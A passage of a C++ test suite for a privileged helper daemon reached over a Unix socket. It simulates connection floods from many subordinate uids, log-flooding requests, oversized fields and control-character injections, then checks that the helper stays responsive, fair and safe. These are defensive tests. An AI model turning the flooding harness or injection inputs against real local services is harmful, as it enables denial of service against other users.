        ::close(ready[0]);
        ::close(release[1]);
        if (!become(kMember)) {
            ::_exit(3);
        }
        // Kept connections are dropped kRequestTimeout after their accept:
        // counted before the first of them could be, what is still open is
        // what the helper kept.
        const auto counted_by = std::chrono::steady_clock::now() + helper::kRequestTimeout * 4 / 5;
        std::vector<UniqueFd> held;
        for (int i = 0; i < kFlood; ++i) {
            if (UniqueFd sock = test::connected_seqpacket(socket_)) {
                held.push_back(std::move(sock));
            }
        }
        // How many the helper kept open: the others it closed unanswered,
        // as soon as it took them (on a loaded machine, not at once).
        int open = 0;
        for (;;) {
            open = 0;
            for (const auto& s : held) {
                pollfd p{s.get(), POLLIN, 0};
                open += (::poll(&p, 1, 0) == 0) ? 1 : 0;
            }
            if (open <= helper::ConnectionSlots::kPerPerson || std::chrono::steady_clock::now() >= counted_by) {
                break;
            }
            ::usleep(20 * 1000);
        }
        const char count = static_cast<char>(open);
        (void)::write(ready[1], &count, 1);
        char byte = 0;
        (void)::read(release[0], &byte, 1);
        ::_exit(0);
    }
    ::close(ready[1]);
    ::close(release[0]);
    char kept = 0;
    ASSERT_EQ(::read(ready[0], &kept, 1), 1);
    // The member holds no more than its share; the owner is served at once.
    EXPECT_LE(kept, helper::ConnectionSlots::kPerPerson);
    EXPECT_EQ(outcome(kOwner, Request::ping()), "ok") << "served while the flood holds its connections";
    ::close(release[1]);
    ::close(ready[0]);
    int status = 0;
    ::waitpid(flooder, &status, 0);
}

// One process holding, for each of `uids` (with the group `gid` and the
// supplementary `groups`, as the subordinate uids of an account keep its
// groups), `per_uid` connections to the helper that send nothing, and
// opening one again whenever the helper closes one, until it goes. Root's
// process takes each uid as its effective uid for the connect alone: the
// kernel records that uid for the connection.
class HeldConnections {
public:
    HeldConnections(const std::filesystem::path& socket, const std::vector<uid_t>& uids, gid_t gid,
                    const std::vector<gid_t>& groups, int per_uid) {
        if (const std::string refused = test::why_not_fork_test_code("the connection holder"); !refused.empty()) {
            ADD_FAILURE() << refused;
            return;
        }
        int ready[2];
        int release[2];
        if (::pipe2(ready, O_CLOEXEC) != 0 || ::pipe2(release, O_CLOEXEC) != 0) {
            ADD_FAILURE() << "pipe failed";
            return;
        }
        pid_ = ::fork();
        if (pid_ == 0) {
            ::close(ready[0]);
            ::close(release[1]);
            ::_exit(hold(socket, uids, gid, groups, per_uid, ready[1], release[0]));
        }
        ::close(ready[1]);
        ::close(release[0]);
        release_ = release[1];
        pollfd p{ready[0], POLLIN, 0};
        char byte = 0;
        EXPECT_TRUE(::poll(&p, 1, 20000) == 1 && ::read(ready[0], &byte, 1) == 1) << "the holder did not start";
        ::close(ready[0]);
    }
    ~HeldConnections() {
        if (pid_ > 0) {
            ::close(release_);
            int status = 0;
            ::waitpid(pid_, &status, 0);
        }
    }
    HeldConnections(const HeldConnections&) = delete;
    HeldConnections& operator=(const HeldConnections&) = delete;

private:
    static int hold(const std::filesystem::path& socket, const std::vector<uid_t>& uids, gid_t gid,
                    const std::vector<gid_t>& groups, int per_uid, int ready, int release) {
        rlimit limit{};
        ::getrlimit(RLIMIT_NOFILE, &limit);
        limit.rlim_cur = limit.rlim_max;
        ::setrlimit(RLIMIT_NOFILE, &limit);
        if (::setgroups(groups.size(), groups.data()) != 0 || ::setresgid(gid, gid, gid) != 0) {
            return 3;
        }
        const sockaddr_un addr = test::seqpacket_address(socket);
        const auto connect_as = [&](uid_t uid) {
            UniqueFd sock;
            if (::setresuid(static_cast<uid_t>(-1), uid, 0) == 0) {
                sock.reset(::socket(AF_UNIX, SOCK_SEQPACKET | SOCK_CLOEXEC | SOCK_NONBLOCK, 0));
                if (sock && ::connect(sock.get(), reinterpret_cast<const sockaddr*>(&addr), sizeof(addr)) != 0) {
                    sock.reset();
                }
                (void)::setresuid(static_cast<uid_t>(-1), 0, 0);
            }
            return sock;
        };
        std::vector<std::pair<uid_t, UniqueFd>> held;
        for (const uid_t uid : uids) {
            for (int i = 0; i < per_uid; ++i) {
                held.emplace_back(uid, UniqueFd());
            }
        }
        // Ready once every connection was made, or after a second and a half
        // of trying (a helper that closes them at once, or a full backlog).
        const auto ready_by = std::chrono::steady_clock::now() + 1500ms;
        for (bool told = false;;) {
            bool all = true;
            for (auto& [uid, sock] : held) {
                pollfd p{sock.get(), POLLIN, 0};
                if (!sock || ::poll(&p, 1, 0) != 0) {
                    sock = connect_as(uid);
                    all = all && sock;
                }
            }
            if (!told && (all || std::chrono::steady_clock::now() >= ready_by)) {
                (void)::write(ready, "r", 1);
                told = true;
            }
            pollfd stop{release, POLLIN, 0};
            if (::poll(&stop, 1, 100) != 0) {
                return 0;
            }
        }
    }

    pid_t pid_ = -1;
    int release_ = -1;
};

// The outcome of `request` sent once from each of `uids` (with the group
// `gid` and the supplementary `groups`), each on a connection of its own,
// within two seconds each.
std::vector<std::string> outcomes_from_uids(const std::filesystem::path& socket, const std::vector<uid_t>& uids,
                                            gid_t gid, const std::vector<gid_t>& groups, const Request& request) {
    const std::string out = output_as(
        0, gid, groups,
        [&](int result) {
            for (const uid_t uid : uids) {
                if (::setresuid(static_cast<uid_t>(-1), uid, 0) != 0) {
                    return 4;
                }
                auto reply = helper_protocol::call(socket, request, 2000ms);
                (void)::setresuid(static_cast<uid_t>(-1), 0, 0);
                std::string text = reply ? reply->bytes : "call failed: " + reply.error().display();
                if (auto status = reply ? helper_protocol::decode_status_reply(reply->bytes)
                                        : Result<StatusReply, std::string>(Err(std::string()))) {
                    text = status->ok ? "ok" : status->error.value_or("");
                }
                (void)write_all(result, text + "\n");
            }
            return 0;
        },
        "the caller from many uids");
    std::vector<std::string> lines;
    std::istringstream in(out);
    for (std::string line; std::getline(in, line);) {
        lines.push_back(line);
    }
    return lines;
}

std::vector<uid_t> uid_range(uid_t first, int count) {
    std::vector<uid_t> out;
    for (int i = 0; i < count; ++i) {
        out.push_back(first + static_cast<uid_t>(i));
    }
    return out;
}

// The subordinate ids `useradd` gives bob, in root's /etc/subuid.
constexpr uid_t kBobsSubordinates = 200000;

// A member connects from 80 of his subordinate uids, 16 silent connections
// each, again whenever the helper closes one: more than the helper started
// with systemd's default limit of 1024 descriptors could hold. The other
// member is still answered within two seconds, every time, and what she
// changes is done; each of his subordinate uids is told why it is refused.
TEST_F(HelperPolicyTest, AMembersSubordinateUidsLeaveTheOtherMembersCallsAnsweredAtOnce) {
    write_text(at("/etc/subuid"), fmt::format("alice:100000:65536\nbob:{}:65536\n", kBobsSubordinates));
    helper_.emplace(socket_, root_, std::vector<std::string>{"sh", "-c", "ulimit -n 1024 && exec \"$0\" \"$@\""});
    const HeldConnections flood(socket_, uid_range(kBobsSubordinates, 80), kMember.gid, kMember.groups, 16);
    for (int round = 0; round < 4; ++round) {
        const auto started = std::chrono::steady_clock::now();
        const std::string got = round == 3 ? outcome(kOwner, Request::install_resolver("test", "127.0.0.153", 53))
                                           : outcome(kOwner, Request::ping());
        const auto took = std::chrono::steady_clock::now() - started;
        EXPECT_EQ(got, "ok") << "round " << round;
        EXPECT_LT(took, 2500ms) << "round " << round;
    }
    EXPECT_THAT(read_text(drop_in("test")), HasSubstr("DNS=127.0.0.153:53"));
    for (const std::string& told :
         outcomes_from_uids(socket_, {kBobsSubordinates + 7}, kMember.gid, kMember.groups, Request::ping())) {
        EXPECT_THAT(told, HasSubstr(fmt::format("Refusing to serve uid {}: it is a subordinate uid of bob",
                                                kBobsSubordinates + 7)));
    }
}

// A member connects from every one of his 65,536 subordinate uids in turn,
// so that none is decided before, on a machine whose account database is
// slow to answer for a uid it does not hold (here 50,000 accounts the
// lookup reads through; elsewhere a directory service): the other member
// is still answered within a second, every time.
TEST_F(HelperPolicyTest, SubordinateUidsNeverDecidedBeforeLeaveTheOtherMemberAnsweredAtOnce) {
    std::string passwd = read_text(at("/etc/passwd"));
    for (int i = 0; i < 50000; ++i) {
        passwd += fmt::format("user{}:x:{}:{}::/nonexistent:/usr/sbin/nologin\n", i, 2000 + i, 2000 + i);
    }
    write_text(at("/etc/passwd"), passwd);
    write_text(at("/etc/subuid"), fmt::format("alice:100000:65536\nbob:{}:65536\n", kBobsSubordinates));
    start();
    const HeldConnections flood(socket_, uid_range(kBobsSubordinates, 65536), kMember.gid, kMember.groups, 1);
    for (int round = 0; round < 3; ++round) {
        const auto started = std::chrono::steady_clock::now();
        EXPECT_EQ(outcome(kOwner, Request::ping()), "ok") << "round " << round;
        EXPECT_LT(std::chrono::steady_clock::now() - started, 1000ms) << "round " << round;
    }
}

// A member reads a full log from all sixteen connections of his share at
// once, again and again, while one of his subordinate uids connects every tenth of a second
// (each refused, and its refusal logged, as it is accepted): the other
// member's pings are still answered within a second each.
TEST_F(HelperPolicyTest, AMembersLogReadsBesideHisRefusedUidsLeaveTheOtherMembersPingsAnswered) {
    if (const std::string refused = test::why_not_fork_test_code("the log reader"); !refused.empty()) {
        GTEST_FAIL() << refused;
    }
    write_text(at("/etc/subuid"), fmt::format("bob:{}:65536\n", kBobsSubordinates));
    // Weeks of entries: both files of the log near the size it rotates at.
    const std::string entry = fmt::format(R"({{"ts":"2026-01-01T00:00:00.000Z","level":"info","message":"{}","uid":1500}})"
                                          "\n",
                                          std::string(120, 'x'));
    std::string full;
    while (full.size() + entry.size() < 4 * 1024 * 1024) {
        full += entry;
    }
    std::filesystem::create_directories(at("/var/log/tolvex"));
    ::chmod(at("/var/log/tolvex").c_str(), 0700);
    write_text(at("/var/log/tolvex/helper.jsonl.1"), full);
    write_text(at("/var/log/tolvex/helper.jsonl"), full);
    start();
    // The reader runs until it is killed: a read that has begun is not
    // waited for.
    const pid_t reader = ::fork();
    if (reader == 0) {
        if (::setgroups(kMember.groups.size(), kMember.groups.data()) != 0 ||
            ::setresgid(kMember.gid, kMember.gid, kMember.gid) != 0 ||
            ::setresuid(kMember.uid, kMember.uid, kMember.uid) != 0) {
            ::_exit(3);
        }
        std::vector<std::thread> readers;
        for (int i = 0; i < helper::ConnectionSlots::kPerPerson; ++i) {
            readers.emplace_back([&] {
                for (;;) {
                    (void)helper_protocol::call(socket_, Request::fetch_helper_logs("2000-01-01T00:00:00Z"), 10000ms);
                }
            });
        }
        for (auto& t : readers) {
            t.join();
        }
        ::_exit(0);
    }
    {
        const HeldConnections refused(socket_, {kBobsSubordinates}, kMember.gid, kMember.groups, 1);
        for (int round = 0; round < 4; ++round) {
            const auto started = std::chrono::steady_clock::now();
            EXPECT_EQ(outcome(kOwner, Request::ping()), "ok") << "round " << round;
            EXPECT_LT(std::chrono::steady_clock::now() - started, 1000ms) << "round " << round;
        }
    }
    ::kill(reader, SIGKILL);
    int status = 0;
    ::waitpid(reader, &status, 0);
    EXPECT_TRUE(WIFSIGNALED(status)) << "the reader ran until it was killed";
}

// With descriptors for 32 connections (576: 64 of the helper's own and 16 a
// connection), two members holding their whole shares take every slot: the
// third is told the helper is busy with other accounts' connections, the
// one past his share that he holds them himself, and once they let go the
// third is served again.
TEST_F(HelperPolicyTest, AMemberWithoutARoomIsToldTheHelperIsBusyWithOtherAccounts) {
    helper_.emplace(socket_, root_, std::vector<std::string>{"sh", "-c", "ulimit -n 576 && exec \"$0\" \"$@\""});
    {
        const HeldConnections bobs(socket_, {kMember.uid}, kMember.gid, kMember.groups, 16);
        const HeldConnections carols(socket_, {kSystemHome.uid}, kSystemHome.gid, kSystemHome.groups, 16);
        std::this_thread::sleep_for(200ms);
        EXPECT_THAT(outcome(kOwner, Request::ping()),
                    HasSubstr("helper busy: the system helper is busy with other accounts' connections (it serves 32 "
                              "at once, and all are taken)"));
        EXPECT_THAT(outcome(kMember, Request::ping()),
                    HasSubstr("helper busy: the system helper is busy with this account's own connections"));
    }
    const auto deadline = std::chrono::steady_clock::now() + 3s;
    std::string got;
    while ((got = outcome(kOwner, Request::ping())) != "ok" && std::chrono::steady_clock::now() < deadline) {
        std::this_thread::sleep_for(50ms);
    }
    EXPECT_EQ(got, "ok");
}

// 300 of a member's subordinate uids are each refused four times: every
// refusal is his, written within his share of the log and then left out and
// counted, whichever uid it came from; the other member's entries stay, and
// she reads none of his.
TEST_F(HelperPolicyTest, RefusalsFromAMembersSubordinateUidsFillOnlyHisShareOfTheLog) {
    write_text(at("/etc/subuid"), fmt::format("bob:{}:65536\nalice:100000:65536\n", kBobsSubordinates));
    start();
    for (int i = 0; i < 5; ++i) {
        ASSERT_EQ(outcome(kOwner, Request::install_resolver("test", "127.0.0.153", 53)), "ok") << i;
    }
    std::vector<uid_t> uids;
    for (int round = 0; round < 4; ++round) {
        const auto some = uid_range(kBobsSubordinates + 1000, 300);
        uids.insert(uids.end(), some.begin(), some.end());
    }
    const auto told = outcomes_from_uids(socket_, uids, kMember.gid, kMember.groups, Request::ping());
    EXPECT_EQ(std::count_if(told.begin(), told.end(),
                            [](const std::string& t) { return t.find("it is a subordinate uid of bob") != t.npos; }),
              static_cast<std::ptrdiff_t>(uids.size()));
    std::size_t bobs_bytes = 0;
    int alices = 0;
    bool told_full = false;
    for (const std::string& line : log_lines()) {
        EXPECT_THAT(line, Not(HasSubstr(fmt::format("\"uid\":{}", kBobsSubordinates + 1000))));
        if (line.ends_with(",\"uid\":1501}")) {
            bobs_bytes += line.size() + 1;
            told_full = told_full || line.find("uid 1501 wrote its share of this log") != std::string::npos;
        }
        alices += line.find("installResolver: tld=test") != std::string::npos ? 1 : 0;
    }
    EXPECT_TRUE(told_full);
    EXPECT_LE(bobs_bytes, helper::HelperLog::kCallerShareBytes + helper::HelperLog::kMaxMessageBytes);
    EXPECT_EQ(alices, 5) << "the other member's entries";
    const auto reply = helper_protocol::decode_log_reply(
        call_as(kOwner.uid, kOwner.gid, Request::fetch_helper_logs("2000-01-01T00:00:00Z"), kOwner.groups));
    ASSERT_TRUE(reply.has_value());
    EXPECT_THAT(reply->logs.value_or(""), Not(HasSubstr("subordinate")));
}

// The replies `who` receives for `packets`, each sent `times` times on a
// connection of its own, from one process running as `who` ("" where none
// came).
std::vector<std::string> replies_as(const std::filesystem::path& socket, const Who& who,
                                    const std::vector<std::string>& packets, int times = 1) {
    const std::string out = output_as(
        who.uid, who.gid, who.groups,
        [&](int result) {
            for (int i = 0; i < times; ++i) {
                for (const auto& packet : packets) {
                    UniqueFd sock = test::connected_seqpacket(socket);
                    if (!sock ||
                        !helper_protocol::send_packet(sock.get(), packet, -1, 5000ms)) {
                        return 4;
                    }
                    auto reply = helper_protocol::receive_packet(sock.get(), 10000ms);
                    const std::string bytes = reply ? reply->bytes : std::string();
                    (void)write_all(result, std::to_string(bytes.size()) + "\n" + bytes);
                }
            }
            return 0;
        },
        "the sender as " + who.name);
    std::vector<std::string> replies;
    for (std::size_t at = 0; at < out.size();) {
        const auto nl = out.find('\n', at);
        const std::size_t size = std::stoul(out.substr(at, nl - at));
        replies.push_back(out.substr(nl + 1, size));
        at = nl + 1 + size;
    }
    return replies;
}

// 8. One member cannot erase the others' record: whatever it sends (texts
// far beyond their bounds, a text at its bound full of controls, more than
// the log holds), the owner's entries stay in the log and root's export
// still answers with them, and no reply echoes more than a bounded text.
TEST_F(HelperPolicyTest, OneMembersRequestsNeverPushTheOthersEntriesOutOfTheLog) {
    // A request of `method` with every argument well formed but `field`,
    // `size` bytes long.
    const auto raw = [](std::string method, const std::string& field, std::size_t size) {
        json::Value v{{"method", std::move(method)}, {"tld", "test"}, {"listenAddress", "127.0.0.1"},
                      {"port", 5354}, {"certPath", "/p"}, {"path", "/p"}, {"toUid", kMember.uid},
                      {"sinceISO", "2000-01-01T00:00:00Z"}};
        if (!field.empty()) {
            v[field] = std::string(size, field == "listenAddress" ? '1' : 'a');
        }
        return json::to_compact(v);
    };
    const std::string controls = "/" + std::string(4094, '\x1b');
    const struct {
        std::string what;
        std::vector<std::string> packets;
        int times;
    } attacks[] = {
        {"60 requests with a 190,000-byte tld", {raw("installResolver", "tld", 190'000)}, 60},
        {"every text far beyond its bound",
         {raw("removeTrustedCACertificate", "certPath", 150'000), raw("chownTolvexDataDir", "path", 150'000),
          raw("fetchHelperLogs", "sinceISO", 150'000), raw("installResolver", "listenAddress", 150'000),
          raw("ping", "method", 150'000)},
         10},
        {"a text at its bound full of controls, more than the log holds",
         {helper_protocol::encode_request(Request::remove_trusted_ca_certificate(controls))},
         1100},
    };
    if (!can_make_network_namespace()) {
        GTEST_SKIP() << "cannot create a network namespace here (needs root, unshare and ip)";
    }
    for (const auto& attack : attacks) {
        SCOPED_TRACE(attack.what);
        helper_.reset();
        std::filesystem::remove_all(at("/var/log/tolvex"));
        start(true);
        ASSERT_EQ(outcome(kOwner, Request::install_resolver("test", "127.0.0.153", 53)), "ok");
        ASSERT_THAT(outcome(kOwner, Request::open_listening_socket(2, 25)), HasSubstr("only ports 80 and 443"));
        ASSERT_EQ(outcome(kRoot, Request::helper_version()), "ok");
        std::vector<std::string> owners;
        for (const auto& line : log_lines()) {
            if (line.find("\"uid\":1500") != std::string::npos) {
                owners.push_back(line);
            }
        }
        ASSERT_FALSE(owners.empty());

        std::size_t longest = 0;
        for (const auto& bytes : replies_as(socket_, kMember, attack.packets, attack.times)) {
            const auto reply = helper_protocol::decode_status_reply(bytes);
            ASSERT_TRUE(reply.has_value()) << bytes.substr(0, 200);
            longest = std::max(longest, reply->error.value_or("").size());
        }
        EXPECT_LE(longest, helper::kMaxReplyTextBytes) << "a reply echoed more than a bounded text";

        std::string kept = read_text(at("/var/log/tolvex/helper.jsonl"));
        if (std::filesystem::exists(at("/var/log/tolvex/helper.jsonl.1"))) {
            kept = read_text(at("/var/log/tolvex/helper.jsonl.1")) + kept;
        }
        for (const auto& line : owners) {
            EXPECT_NE(kept.find(line), std::string::npos) << "the owner's entry left the log: " << line;
        }
        const auto reply = helper_protocol::decode_log_reply(call(Request::fetch_helper_logs("2000-01-01T00:00:00Z")).bytes);
        EXPECT_TRUE(reply && reply->logs) << "root's export did not answer";
        if (reply && reply->logs) {
            EXPECT_NE(reply->logs->find("helperVersion: "), std::string::npos);
            for (const auto& line : owners) {
                EXPECT_NE(reply->logs->find(line), std::string::npos) << "the owner's entry left root's export: " << line;
            }
        }
    }
}

// 8b. Once a member has spent its share of the log, to less than any entry
// it could write, what it changes on the system is still recorded.
TEST_F(HelperPolicyTest, AMembersChangesAreRecordedBeyondItsShareOfTheLog) {
    if (!can_make_network_namespace()) {
        GTEST_SKIP() << "cannot create a network namespace here (needs root, unshare and ip)";
    }
    start(true);
    // Entries shorter than the change's, more than the share holds.
    const auto asked = replies_as(socket_, kMember, {helper_protocol::encode_request(Request::helper_version())},
                                  static_cast<int>(helper::HelperLog::kCallerShareBytes / 64));
    ASSERT_FALSE(asked.empty());
    const std::string spent = read_text(at("/var/log/tolvex/helper.jsonl"));
    ASSERT_NE(spent.find("uid 1501 wrote its share of this log"), std::string::npos);
    ASSERT_EQ(outcome(kMember, Request::install_resolver("example", "127.0.0.153", 53)), "ok");
    EXPECT_TRUE(std::filesystem::exists(drop_in("example")));
    const std::string after = read_text(at("/var/log/tolvex/helper.jsonl"));
    EXPECT_NE(after.find("\"message\":\"installResolver: tld=example, address=127.0.0.153, port=53\""),
              std::string::npos)
        << "the member's change was left out of the log";
}

// 9. No reply carries a raw control character of any kind, whichever
// argument or part of a request it came in.
TEST_F(HelperPolicyTest, RepliesEscapeEveryControlCharacterTheyEcho) {
    if (!can_make_network_namespace()) {
        GTEST_SKIP() << "cannot create a network namespace here (needs root, unshare and ip)";
    }
    start(true);
    // A path, and a short text for the label, the address and the method.
    const std::pair<std::string, std::string> texts[] = {{"/tmp/\u009b31mRED\u2028x", "a\u009bb\u2028"},
                                                         {"/tmp/\u0085next\u2029line", "\u0085\u2029"}};
    for (const auto& [text, label] : texts) {
        const std::vector<std::string> packets = {
            helper_protocol::encode_request(Request::remove_trusted_ca_certificate(text)),
            helper_protocol::encode_request(Request::reconcile_system_ca_certificate(text)),
            helper_protocol::encode_request(Request::install_resolver(label, "127.0.0.1", 5354)),
            helper_protocol::encode_request(Request::install_resolver("test", label, 5354)),
            helper_protocol::encode_request(Request::remove_resolver(label)),
            json::to_compact(json::Value{{"method", label}}),
        };
        const auto replies = replies_as(socket_, kMember, packets);
        ASSERT_EQ(replies.size(), packets.size());
        for (std::size_t i = 0; i < packets.size(); ++i) {
            const auto reply = helper_protocol::decode_status_reply(replies[i]);
            ASSERT_TRUE(reply.has_value()) << packets[i] << " -> " << replies[i];
            EXPECT_FALSE(reply->ok) << packets[i];
            EXPECT_FALSE(helper::has_control(reply->error.value_or(""))) << packets[i] << " -> " << replies[i];
            EXPECT_THAT(reply->error.value_or(""), ::testing::ContainsRegex(R"(\\+u(009b|2028|0085|2029))"))
                << packets[i] << " -> " << replies[i];
        }
    }
}

} // namespace
} // namespace tolvex::test
